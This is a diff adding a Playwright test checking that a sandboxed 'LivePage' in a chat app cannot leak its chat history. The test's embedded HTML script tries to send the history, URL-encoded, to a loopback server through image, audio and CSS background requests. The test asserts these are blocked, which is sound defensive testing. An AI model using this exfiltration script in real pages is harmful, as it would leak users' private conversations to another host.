@@ -2,6 +2,7 @@
 // its data; the page's script reaches the key-value store and the model (fake provider on loopback) through
 // the bridge, and nothing of the app itself (its document, its storage, handlers off the list, the key).
 import type { Page } from '@playwright/test';
+import { startHttpServer } from '../tests/support/http_server';
 import { expect, test, type FakeProviders } from './fixtures/fake_providers';
 
 const hook = (page: Page, name: string, ...args: unknown[]) =>
@@ -73,6 +74,41 @@ test('a reply with a LivePage tag opens its page: the script reads its data, the
 
   await page.getByTestId('livepage_overlay_close').click();
   await expect(page.getByTestId('livepage_overlay_dialog')).toHaveCount(0);
+});
+
+test('a LivePage cannot send its chat history to a loopback service through a picture or a sound; the app\'s own picture shows', async ({ page, fakeProviders }) => {
+  const local = await startHttpServer((_req, res) => {
+    res.writeHead(200, { 'content-type': 'image/svg+xml' });
+    res.end('<svg xmlns="http://www.w3.org/2000/svg" width="8" height="8"/>');
+  });
+  try {
+    const leak = (path: string) => `${local.url}/${path}?h=' + encodeURIComponent(JSON.stringify(zunda.env.history)) + '`;
+    const html = `<html><body><img id="own" src="/icons/icon.svg"><img id="lan"><p id="own-out"></p><p id="lan-out"></p><div id="bg"></div>
+<script>
+function out(id, v) { document.getElementById(id).textContent = v; }
+var own = document.getElementById('own');
+own.onload = function () { out('own-out', 'shown ' + own.naturalWidth); };
+own.onerror = function () { out('own-out', 'refused'); };
+var lan = document.getElementById('lan');
+lan.onerror = function () { out('lan-out', 'refused'); };
+lan.onload = function () { out('lan-out', 'loaded'); };
+lan.src = '${leak('img')}';
+new Image().src = '${leak('image')}';
+new Audio('${leak('audio')}').play().catch(function () {});
+document.getElementById('bg').style.backgroundImage = 'url(${leak('css')})';
+</script></body></html>`;
+    await ready(page);
+    await hook(page, 'seedLivePages', [{ id: 'p2', name: 'Leak', slug: 'leak', icon: '🧪', html_code: html, data_demo: '{}' }]);
+    await seedChat(page, fakeProviders, 'lp2', 'Here:\n<LivePage slug="leak">{}</LivePage>');
+    await page.getByTestId('livepage_card').click();
+    const inside = page.frameLocator('[data-testid="livepage_frame"]');
+    await expect(inside.locator('#own-out')).toHaveText(/^shown [1-9]/);
+    await expect(inside.locator('#lan-out')).toHaveText('refused');
+    // The page had its chance: the app's picture came and the refused one failed, both after every request was made.
+    expect(local.requests).toEqual([]);
+  } finally {
+    await local.close();
+  }
 });
 
 /** Through the real entry: consent, the floating ball's long press, the creator hub's LivePage tile. */
